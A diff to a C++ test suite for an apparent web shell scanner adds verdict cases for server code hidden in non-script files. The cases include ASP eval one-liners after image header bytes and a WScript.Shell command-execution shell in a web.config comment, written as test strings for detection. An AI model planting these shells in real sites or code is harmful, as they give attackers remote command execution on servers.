@@ -41,6 +41,19 @@ TEST(FlowVerdict, ServerPagesAreDecidedOnlyByStrongFlows) {
        "<%\nSet fso = CreateObject(\"Scripting.FileSystemObject\")\nSet d = fso.GetFolder(Request(\"d\"))\n"
        "For Each x In d.Files\nResponse.Write x.Name\nNext\n%>",
        RTYPE_UKNOWN},
+      // Server code inside a file of another type runs once a handler or an
+      // include serves it; JSP and templates without server code are left alone.
+      {"AspAfterImageBytes", "logo.jpg", "GIF89a\x01\x02\xff\xd8<%eval request(\"k\")%>\x00\x10", RTYPE_BLACK, "code"},
+      {"AspInConfigFile", "web.config",
+       "<configuration/>\n<!--\n<%\nSet s = CreateObject(\"WScript.Shell\")\n"
+       "Response.Write s.Exec(\"cmd /c \" & Request(\"c\")).StdOut.ReadAll\n%>\n-->",
+       RTYPE_BLACK, "command"},
+      {"JScriptDotNetInTextFile", "notes.txt",
+       "<%@ Page Language=\"Jscript\"%><%eval(Request.Item[\"k\"],\"unsafe\");%>", RTYPE_BLACK, "code"},
+      {"JspDirectiveIsNotClassicAsp", "notes.txt", "<%@ page import=\"java.io.*\" %>\n<% eval request(\"k\") %>",
+       RTYPE_UKNOWN},
+      {"TemplateWithoutServerCode", "list.html", "<ul><% for (var i = 0; i < items.length; i++) { %><li/><% } %></ul>",
+       RTYPE_UKNOWN},
   };
   for (const VerdictCase& c : cases) {
     ScanResult result;
